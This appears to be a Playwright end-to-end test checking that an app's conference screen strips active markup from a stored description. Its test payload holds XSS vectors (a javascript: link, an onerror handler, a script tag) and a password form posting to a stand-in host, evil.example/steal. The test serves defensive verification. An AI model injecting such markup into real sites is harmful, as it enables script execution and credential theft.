/*
 * Puts a description full of active markup into the stored conference, reloads, and checks what
 * the conference screen makes of it. Requests to the three outside hosts named in the markup are
 * caught, noted and answered locally, so the test can tell exactly which were made and needs no
 * outside network. The one web link is then followed and must open a second page while the app
 * stays where it was.
 */
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import type { BrowserContext } from 'playwright-core';
import { phoneContext } from './support/browser';
import { changeStored, storedValue } from './support/stores';
import { useServerAndBrowser } from './support/suite';
import { appTookOver } from './support/schedule-page';

const e2e = useServerAndBrowser();

let context: BrowserContext;
const outside: string[] = [];

/**
 * The javascript: link, the image's onerror and the script all set the same mark on the body, so
 * one look at that mark at the end covers all three.
 */
const HOSTILE =
  '<p>Welcome <em>all</em>. <a href="https://example.org/program">Program</a> ' +
  '<a href="javascript:document.body.dataset.pwned=1">Free ticket</a></p>' +
  '<form action="https://evil.example/steal"><input type="password" name="p"></form>' +
  '<img src="https://tracker.example/t.gif" onerror="document.body.dataset.pwned=1">' +
  '<script>document.body.dataset.pwned=1</script>';

beforeEach(async () => {
  context = await phoneContext(e2e.browser);
  // Emptied in place, as the route handler and the test share this one array.
  outside.length = 0;
  await context.route(/^https:\/\/(example\.org|evil\.example|tracker\.example)\//, (route) => {
    outside.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>page</p>' });
  });
});

afterEach(async () => {
  await context?.close();
});

describe('a hostile conference description', () => {
  it('shows only its text and links, and its links leave the app window', async () => {
    const page = await context.newPage();
    await page.goto(e2e.server.url);
    await appTookOver(page);
    // The selected conference as the server might have sent it, with a hostile description.
    const key = 'tarvo.selectedConference';
    const conference = JSON.parse((await storedValue(page, key)) ?? '{}') as Record<
      string,
      unknown
    >;
    // The other fields are kept as stored, so only the description differs from a conference the
    // app already accepts.
    await changeStored(page, { [key]: JSON.stringify({ ...conference, description: HOSTILE }) });
    await page.reload();
    await appTookOver(page);
    await page.evaluate(() => (location.hash = '#/app/conference'));

    const description = page.locator('.conference__description');
    await description.getByText('Welcome').waitFor();
    expect(await description.locator('form, input, img, script').count()).toBe(0);
    // Of the two links one keeps its address; the other stays as text, which is clicked further
    // down.
    expect(await description.locator('a[href]').count()).toBe(1);

    // The wait starts before the click, or the new page could open unnoticed.
    const opened = context.waitForEvent('page');
    await description.getByRole('link', { name: 'Program' }).click();
    expect((await opened).url()).toBe('https://example.org/program');
    await description.getByText('Free ticket').click();

    expect(page.url()).toMatch(/#\/app\/conference$/);
    expect(await page.evaluate(() => document.body.dataset.pwned)).toBeUndefined();
    // An exact list: the link was asked for once, and neither the form's address nor the image's
    // was requested.
    expect(outside).toEqual(['https://example.org/program']);
  });
});
